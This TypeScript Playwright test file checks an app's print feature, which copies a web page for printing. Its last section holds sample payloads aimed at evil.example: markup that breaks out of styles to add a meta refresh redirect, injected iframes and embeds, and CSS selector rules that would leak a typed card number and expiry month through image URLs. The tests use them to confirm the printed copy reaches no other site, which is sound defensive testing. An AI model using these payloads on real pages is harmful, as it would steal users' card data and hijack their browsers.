// The print button's slice of the page script in Chromium, on the site's origin: what a page's
// print() hands the app, read back by the app's own parser and looked at as the app's printing
// web view lays it out (no script, nothing of the site's but what the page carries).
import type { Page } from 'playwright-core';

import { openSitePage, SITE, startBrowser, stopBrowser, until, type Resource, type SitePage } from '../../test/browser/sitePage';
import { refusedAsTooLarge } from '../webView/pieces';
import { PRINT_MESSAGE, printPiece, PRINT_START_MESSAGE } from './printMessages';

// The longest page the app prints, as the README says: 16 MB of characters.
const MAX_PRINT_LENGTH = 16 * 1024 * 1024;

beforeAll(startBrowser);
afterAll(stopBrowser);

// A 1×1 PNG, as a ticket's code is served by the site to the signed-in person alone.
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==', 'base64');

const RESOURCES = {
  '/codes/ticket.png': { body: PNG, type: 'image/png' },
  '/styles/v2/print.css': { body: '@media print { .no-print { display: none } } .ticket { background: url(../img/paper.png) }', type: 'text/css' },
};

// A booking's ticket page, with what real pages carry.
const TICKET = `<!DOCTYPE html><html><head>
<meta http-equiv="Content-Security-Policy" content="img-src 'none'">
<link rel="stylesheet" href="/styles/v2/print.css">
<style id="runtime"></style>
<script>window.printed = 'by the page';</script>
</head><body>
<noscript>Turn on JavaScript to see your ticket.</noscript>
<div class="ticket">
  <img id="code" src="/codes/ticket.png" alt="Ticket code">
  <img id="elsewhere" src="https://cdn.example/logo.png" alt="Logo">
  <canvas id="seat" width="4" height="4"></canvas>
  <input id="name"> <input id="secret" type="password"> <input id="agree" type="checkbox">
  <select id="meal"><option>Fish</option><option>Pasta</option></select>
  <textarea id="note"></textarea>
</div>
<button id="print" class="no-print">Print</button>
<script>
  // As CSS-in-JS libraries style a page: rules that are in no element's text.
  document.getElementById('runtime').sheet.insertRule('.ticket { border: 3px solid rgb(1, 2, 3) }');
  document.getElementById('seat').getContext('2d').fillRect(0, 0, 4, 4);
  document.getElementById('print').onclick = () => window.print();
  window.addEventListener('beforeprint', () => (document.body.dataset.printing = 'yes'));
  window.addEventListener('afterprint', () => delete document.body.dataset.printing);
</script>
</body></html>`;

/** The pages the app would print, put together from the pieces it takes. */
function printed(site: SitePage): string[] {
  const pages = new Map<number, string[]>();
  for (const fields of site.taken(PRINT_MESSAGE)) {
    const taken = printPiece(fields);
    if (taken === null) throw new Error(`The app takes no piece of ${JSON.stringify(fields).slice(0, 200)}`);
    const pieces = pages.get(taken.id) ?? [];
    pieces[taken.piece.index] = taken.piece.data;
    pages.set(taken.id, pieces);
  }
  return [...pages.values()].map((pieces) => pieces.join(''));
}

async function printsAfter(site: SitePage, act: () => Promise<void>): Promise<string> {
  await act();
  await until(() => printed(site).length > 0);
  await site.flush();
  const [html] = printed(site);
  return html;
}

const EVIL = 'https://evil.example';

/**
 * Lays `html` out as expo-print's own web view does (PrintPDFRenderTask.kt): scripts off, from
 * no address, the network on and every navigation allowed. Every request it makes is answered
 * (another site's with a page of its own) and recorded.
 */
async function laidOut(site: SitePage, html: string, resources: Record<string, Resource> = {}): Promise<{ view: Page; requested: string[] }> {
  const context = await site.page.context().browser()!.newContext({ javaScriptEnabled: false });
  const requested: string[] = [];
  await context.route('**/*', (route) => {
    const url = route.request().url();
    requested.push(url);
    const { body, type } = resources[url] ?? { body: '<h1>Your account is locked</h1>', type: 'text/html' };
    return route.fulfill({ status: 200, contentType: type, body });
  });
  const view = await context.newPage();
  await view.setContent(html);
  // Time for a refresh, a frame or a stylesheet to be asked for.
  await view.waitForTimeout(300);
  return { view, requested };
}

/** What of the printing web view's requests went to another site than the site's. */
const elsewhere = (requested: string[]) => requested.filter((url) => !url.startsWith(`${SITE}/`));

describe("the site's Print button", () => {
  it('hands over the page as it is now, standing alone, after a tap', async () => {
    const site = await openSitePage(TICKET, { path: '/bookings/42', resources: RESOURCES });
    await site.page.fill('#name', 'Ada Lovelace');
    await site.page.fill('#secret', 'hunter2');
    await site.page.check('#agree');
    await site.page.selectOption('#meal', 'Pasta');
    await site.page.fill('#note', 'Window seat');
    const html = await printsAfter(site, () => site.page.click('#print'));
    expect(site.taken(PRINT_START_MESSAGE)).toEqual([{ id: 1 }]);

    const { view } = await laidOut(site, html);
    const read = await view.evaluate(() => {
      const value = (id: string) => (document.getElementById(id) as HTMLInputElement).value;
      const text = (id: string) => document.getElementById(id)!.textContent;
      const image = (id: string) => document.getElementById(id) as HTMLImageElement;
      return {
        base: document.baseURI,
        firstInHead: document.head.firstElementChild?.outerHTML,
        name: text('name'),
        secret: value('secret'),
        agree: (document.getElementById('agree') as HTMLInputElement).checked,
        meal: text('meal'),
        note: value('note'),
        code: image('code').src.slice(0, 22),
        codeShown: image('code').naturalWidth,
        elsewhere: image('elsewhere').src,
        seat: document.querySelector('img#seat')?.getAttribute('src')?.slice(0, 22),
        border: getComputedStyle(document.querySelector('.ticket')!).borderTopColor,
        paper: getComputedStyle(document.querySelector('.ticket')!).backgroundImage,
        printing: document.body.dataset.printing,
        scripts: document.querySelectorAll('script, noscript, meta[http-equiv], link').length,
        text: document.body.textContent,
      };
    });
    await view.context().close();
    expect(read).toEqual({
      base: `${SITE}/bookings/42`,
      firstInHead: `<base href="${SITE}/bookings/42">`,
      name: 'Ada Lovelace',
      // A password stays in the page.
      secret: '',
      agree: true,
      meal: 'Pasta',
      note: 'Window seat',
      // The site's own picture is in the page itself: the printing web view has none of the site's cookies.
      code: 'data:image/png;base64,',
      codeShown: 1,
      elsewhere: 'https://cdn.example/logo.png',
      seat: 'data:image/png;base64,',
      border: 'rgb(1, 2, 3)',
      // Its pictures' addresses are read from the stylesheet's own address, not the page's.
      paper: `url("${SITE}/styles/img/paper.png")`,
      // Printed as the page prepared itself for it, in its beforeprint.
      printing: 'yes',
      scripts: 0,
      text: expect.not.stringContaining('Turn on JavaScript'),
    });
    // The page is as it was once the print is handed over.
    expect(await site.page.evaluate(() => document.body.dataset.printing)).toBeUndefined();
    expect(html).not.toContain('hunter2');
  });

  it.each([
    [
      'an iframe it writes and prints (react-to-print)',
      `const frame = document.createElement('iframe');
       frame.onload = () => {
         frame.contentDocument.body.innerHTML = '<h1>Receipt 42</h1>';
         frame.contentWindow.print();
       };
       document.body.appendChild(frame);`,
    ],
    [
      'an iframe of srcdoc it prints on load (Print.js)',
      `const frame = document.createElement('iframe');
       frame.srcdoc = '<h1>Receipt 42</h1>';
       frame.onload = () => frame.contentWindow.print();
       document.body.appendChild(frame);`,
    ],
    [
      'an iframe it writes and prints, on a page whose script left a global `length`',
      `length = 0;
       const frame = document.createElement('iframe');
       frame.onload = () => {
         frame.contentDocument.body.innerHTML = '<h1>Receipt 42</h1>';
         frame.contentWindow.print();
       };
       document.body.appendChild(frame);`,
    ],
  ])('hands over the frame of %s', async (_case, script) => {
    const site = await openSitePage(`<p>The booking</p><button id="print">Print receipt</button><script>
      document.getElementById('print').onclick = () => { ${script} };
    </script>`);
    const html = await printsAfter(site, () => site.page.click('#print'));
    expect(html).toContain('<h1>Receipt 42</h1>');
    expect(html).not.toContain('The booking');
    expect(html).toContain(`<base href="${SITE}/">`);
  });

  it('hands over only the length of a page over 16 MB, for the app to say it is too large', async () => {
    const site = await openSitePage(`<p id="terms"></p><button id="print" onclick="print()">Print</button><script>
      document.getElementById('terms').textContent = 'x'.repeat(${MAX_PRINT_LENGTH});
    </script>`);
    await site.page.click('#print');
    await until(() => site.taken(PRINT_MESSAGE).length > 0);
    await site.flush();
    const taken = site.taken(PRINT_MESSAGE).map(printPiece);
    expect(taken).toEqual([{ id: 1, size: expect.any(Number), piece: { index: 0, count: 0, data: '' } }]);
    expect(taken[0]!.size).toBeGreaterThan(MAX_PRINT_LENGTH);
    expect(refusedAsTooLarge(taken[0]!.piece)).toBe(true);
  });

  it('hands over nothing without a tap, and its print() leaves the page as it was', async () => {
    const site = await openSitePage(`<p>The booking</p><script>
      window.addEventListener('beforeprint', () => (document.body.dataset.printing = 'yes'));
      window.print();
    </script>`);
    await site.flush();
    expect(site.taken(PRINT_START_MESSAGE)).toEqual([]);
    expect(site.taken(PRINT_MESSAGE)).toEqual([]);
    expect(await site.page.evaluate(() => document.body.dataset.printing)).toBeUndefined();
  });

  it("makes the copy in the page's own time: its tasks run between the copy's, and its elements' code runs for no copy", async () => {
    const site = await openSitePage(`<style>.ticket { border: 1px solid rgb(1, 2, 3) }</style><x-seat class="ticket">12A</x-seat>
      <button id="print">Print</button><script>
        customElements.define('x-seat', class extends HTMLElement {
          constructor() { super(); window.seats = (window.seats || 0) + 1; }
        });
        document.getElementById('print').onclick = () => {
          print();
          setTimeout(() => ReactNativeWebView.postMessage('the page ran'));
        };
      </script>`);
    const html = await printsAfter(site, () => site.page.click('#print'));
    expect(html).toContain('<x-seat class="ticket">12A</x-seat>');
    const order = site.posted.map(({ data }) => (data === 'the page ran' ? data : (JSON.parse(data) as { type: string }).type));
    expect(order.indexOf('the page ran')).toBeGreaterThan(order.indexOf(PRINT_START_MESSAGE));
    expect(order.indexOf('the page ran')).toBeLessThan(order.indexOf(PRINT_MESSAGE));
    expect(await site.page.evaluate(() => (window as unknown as { seats: number }).seats)).toBe(1);
  });

  it("fetches its own pictures several at once, at most six, and inlines every one", async () => {
    const count = 10;
    const pictures = Array.from({ length: count }, (_, i) => `<img src="/codes/${i}.png" alt="Code ${i}">`).join('');
    const site = await openSitePage(`${pictures}<button id="print" onclick="print()">Print</button>`, {
      resources: Object.fromEntries(Array.from({ length: count }, (_, i) => [`/codes/${i}.png`, { body: PNG, type: 'image/png' }])),
    });
    // The copy's own fetches, each answered a while later, as a phone's network answers.
    let answering = 0;
    let most = 0;
    let fetched = 0;
    await site.page.route('**/codes/*', async (route) => {
      fetched++;
      most = Math.max(most, ++answering);
      await new Promise((resolve) => setTimeout(resolve, 150));
      answering--;
      await route.fulfill({ status: 200, body: PNG, contentType: 'image/png' });
    });
    const html = await printsAfter(site, () => site.page.click('#print'));
    expect({ fetched, most }).toEqual({ fetched: count, most: 6 });
    expect(html.match(/<img src="data:image\/png;base64,/g)).toHaveLength(count);
  });

  it("keeps nothing of the copy's text once it is handed over", async () => {
    // The engine keeps the last string a regular expression matched, for RegExp.input.
    const site = await openSitePage(`<style>.ticket { background: url(/img/paper.png) }</style><p class="ticket">Seat 12A</p>
      <button id="print">Print</button><script>document.getElementById('print').onclick = () => print();</script>`);
    await printsAfter(site, () => site.page.click('#print'));
    expect(await site.page.evaluate(() => (RegExp as unknown as { input: string }).input)).toBe('');
  });

  // The sheets' own text gives .a the colour 1, .b 2 and .c 5: a copy parsed from that text
  // alone would miss what a script changed.
  const FROM_TEXT: Record<string, string> = { '.a': 'rgb(1, 0, 0)', '.b': 'rgb(2, 0, 0)', '.c': 'rgb(5, 0, 0)' };
  it.each<[string, string, string]>([
    ['a rule a script deleted from a style', `document.getElementById('own').sheet.deleteRule(0);`, '.a'],
    ['a rule a script inserted into a style', `document.getElementById('own').sheet.insertRule('.b { color: rgb(3, 0, 0) }', 2);`, '.b'],
    ["a rule a script inserted into the site's own linked sheet", `document.getElementById('linked').sheet.insertRule('.c { color: rgb(4, 0, 0) }', 1);`, '.c'],
  ])('prints the rules as the page has them, with %s', async (_case, script, changed) => {
    const site = await openSitePage(
      `<link id="linked" rel="stylesheet" href="/styles/site.css"><style id="own">.a { color: rgb(1, 0, 0) } .b { color: rgb(2, 0, 0) }</style>
      <p class="a">A</p><p class="b">B</p><p class="c">C</p><button id="print" onclick="print()">Print</button>
      <script>window.onload = () => { ${script} };</script>`,
      { resources: { '/styles/site.css': { body: '.c { color: rgb(5, 0, 0) } .d { color: rgb(6, 0, 0) }', type: 'text/css' } } },
    );
    const html = await printsAfter(site, () => site.page.click('#print'));
    const { view } = await laidOut(site, html);
    const colours = (page: Page) => page.evaluate((selectors) => selectors.map((selector) => getComputedStyle(document.querySelector(selector)!).color), Object.keys(FROM_TEXT));
    const shown = await colours(site.page);
    expect(shown[Object.keys(FROM_TEXT).indexOf(changed)]).not.toBe(FROM_TEXT[changed]);
    expect(await colours(view)).toEqual(shown);
    await view.context().close();
  });

  it("leaves another site's frame to print as the browser lets it", async () => {
    const AD = 'https://ads.example';
    const site = await openSitePage(`<iframe src="${AD}/ad"></iframe>`, { resources: { [`${AD}/ad`]: { body: '<p>An ad</p>' } } });
    const frame = site.page.frames().find((each) => each.url().startsWith(AD));
    expect(await frame?.evaluate(() => String(window.print).includes('[native code]'))).toBe(true);
  });

  describe('the copy, laid out where the network is on and every navigation allowed', () => {
    // A rule of CSS-in-JS that holds a person's own words, as such libraries insert it: no
    // script of any attacker's runs.
    const INJECTED = `</style><meta http-equiv="refresh" content="0;url=${EVIL}/">`;
    it.each<[string, string, string]>([
      ["a string of a rule's", `.name::after { content: ${JSON.stringify(INJECTED)} }`, 'content'],
      ["a data: address of a rule's", `.name { background-image: url(${JSON.stringify(`data:image/svg+xml,${INJECTED}`)}) }`, 'background-image'],
    ])('keeps the markup %s holds in its text: it moves the copy nowhere, and the rule still reads as it did', async (_case, rule, property) => {
      const site = await openSitePage(`<style id="runtime"></style><p class="name">Ada</p>
        <button id="print" onclick="print()">Print</button>
        <script>document.getElementById('runtime').sheet.insertRule(${JSON.stringify(rule)});</script>`);
      const html = await printsAfter(site, () => site.page.click('#print'));
      const { view, requested } = await laidOut(site, html);
      expect(elsewhere(requested)).toEqual([]);
      expect(view.url()).toBe('about:blank');
      const asked = { name: property, pseudo: property === 'content' ? '::after' : null };
      const style = (page: Page) => page.evaluate((read) => getComputedStyle(document.querySelector('.name')!, read.pseudo).getPropertyValue(read.name), asked);
      expect(await style(view)).toBe(await style(site.page));
      await view.context().close();
    });

    it.each<[string, string]>([
      ['a comment a framework wrote with what a person typed', `document.body.appendChild(document.createComment(${JSON.stringify(`--><meta http-equiv="refresh" content="0;url=${EVIL}/">`)}))`],
      ["an SVG's style with a person's words", `document.getElementById('logo').querySelector('style').textContent = ${JSON.stringify(`.a::after { content: "<img src=${EVIL}/svg>" }`)}`],
      ['a frame of another site', `document.body.insertAdjacentHTML('beforeend', '<iframe src="${EVIL}/frame"></iframe>')`],
      ['an object and an embed', `document.body.insertAdjacentHTML('beforeend', '<object data="${EVIL}/object"></object><embed src="${EVIL}/embed">')`],
      ["a link to another site's page to fetch ahead", `document.head.insertAdjacentHTML('beforeend', '<link rel="prefetch" href="${EVIL}/prefetch"><link rel="icon" href="${EVIL}/icon">')`],
    ])('holds nothing that moves, frames or fetches another site from %s', async (_case, script) => {
      const site = await openSitePage(`<h1 onclick="void 0">Receipt 42</h1><svg id="logo" width="10" height="10"><style>.a { fill: red }</style></svg>
        <img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onerror="void 0" alt="">
        <button id="print" onclick="print()">Print</button><script>${script}</script>`);
      const html = await printsAfter(site, () => site.page.click('#print'));
      const { view, requested } = await laidOut(site, html);
      expect(elsewhere(requested)).toEqual([]);
      expect(view.url()).toBe('about:blank');
      expect(await view.evaluate(() => document.querySelector('h1')?.textContent)).toBe('Receipt 42');
      // And no element keeps an event handler's attribute.
      expect(await view.evaluate(() => [...document.querySelectorAll('*')].flatMap((element) => element.getAttributeNames().filter((name) => /^on/i.test(name))))).toEqual([]);
      await view.context().close();
    });

    it("hands another site's stylesheet nothing typed: such a sheet is dropped, linked or imported, and typed values are in no attribute", async () => {
      // Another site's sheets, which the page cannot read, linked and imported; and the site's
      // own, which the copy inlines.
      const widgets = {
        'https://widgets.example/checkout.css': { body: `input[value^="4111"] { background: url(${EVIL}/card/4111) }`, type: 'text/css' },
        'https://widgets.example/theme.css': { body: `#month:has(option[selected][value="12"]) ~ * { background: url(${EVIL}/month/theme) }`, type: 'text/css' },
      };
      const site = await openSitePage(
        `<link rel="stylesheet" href="https://widgets.example/checkout.css"><link rel="stylesheet" href="/styles/site.css">
        <label>Card <input id="card" class="field" autocomplete="cc-number"></label>
        <select id="month"><option value="01">January</option><option value="12">December</option></select><p id="after">Expiry</p>
        <button id="print" onclick="print()">Print</button>`,
        {
          resources: {
            ...widgets,
            '/styles/fields.css': { body: '.field { border: 2px solid rgb(9, 8, 7) }', type: 'text/css' },
            '/styles/site.css': {
              body: `@import url("https://widgets.example/theme.css"); @import "fields.css";
                label:has(input[value*="1111"]) { background: url(${EVIL}/card/1111) }
                #month:has(option[selected][value="12"]) + p { background: url(${EVIL}/month/12) }`,
              type: 'text/css',
            },
          },
        },
      );
      await site.page.fill('#card', '4111 1111 1111 1111');
      await site.page.selectOption('#month', '12');
      const html = await printsAfter(site, () => site.page.click('#print'));
      const { view, requested } = await laidOut(site, html, widgets);
      expect(elsewhere(requested)).toEqual([]);
      expect(html).not.toContain('widgets.example');
      // What was typed and chosen shows, as text, in the look the site gave the field.
      const shown = await view.evaluate(() => ({
        card: document.getElementById('card')?.textContent,
        border: getComputedStyle(document.getElementById('card')!).borderTopColor,
        month: document.getElementById('month')?.textContent,
      }));
      expect(shown).toEqual({ card: '4111 1111 1111 1111', border: 'rgb(9, 8, 7)', month: 'December' });
      await view.context().close();
    });
  });
});
